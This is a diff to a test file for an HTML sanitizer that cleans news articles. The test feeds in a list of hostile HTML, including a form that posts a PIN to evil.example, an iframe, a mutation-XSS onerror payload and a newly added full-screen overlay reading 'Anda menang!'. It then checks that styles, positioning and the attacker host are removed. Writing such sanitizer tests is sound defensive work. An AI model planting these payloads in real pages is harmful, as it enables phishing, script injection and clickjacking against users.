@@ -173,6 +173,9 @@ const hostile = [
   '<form action="https://evil.example/steal"><input name="pin"><button>Kirim</button></form>',
   '<iframe src="https://evil.example"></iframe>',
   '<math><mtext><table><mglyph><style><img src=x onerror=alert(4)></style></mglyph></table></mtext></math>',
+  // A cover over the whole app, with a picture fetched from elsewhere.
+  '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:url(https://evil.example/t.png)">Anda menang!</div>',
+  '<svg><rect id="svgcover" style="position:fixed" width="10" height="10"/></svg>',
 ].join('');
 
 /** The article of `ui` once its cleaned HTML is in place. */
@@ -193,6 +196,7 @@ describe('the news article', () => {
     expect(clean).not.toMatch(/javascript:/i);
     expect(clean).not.toMatch(/\son\w+\s*=/i);
     expect(clean).not.toMatch(/target=/i);
+    expect(clean).not.toMatch(/style=|position|evil\.example/i);
   });
 
   it('shows the cleaned article, in which nothing runs', async () => {
@@ -205,6 +209,11 @@ describe('the news article', () => {
     expect(article.querySelector('#js')?.hasAttribute('href')).toBe(false);
     expect(article.querySelector('#pic')?.getAttribute('src')).toBe('https://img.example/x.png');
     expect(article.querySelector('#web')?.getAttribute('href')).toBe('https://promo.example/a');
+    // The cover is left as plain text in the article's flow.
+    expect(article.querySelector('[style]')).toBeNull();
+    const cover = article.querySelector('#cover');
+    expect(cover?.textContent).toBe('Anda menang!');
+    expect(cover && getComputedStyle(cover).position).not.toBe('fixed');
   });
 
   it('keeps nothing where no document can clean it', async () => {
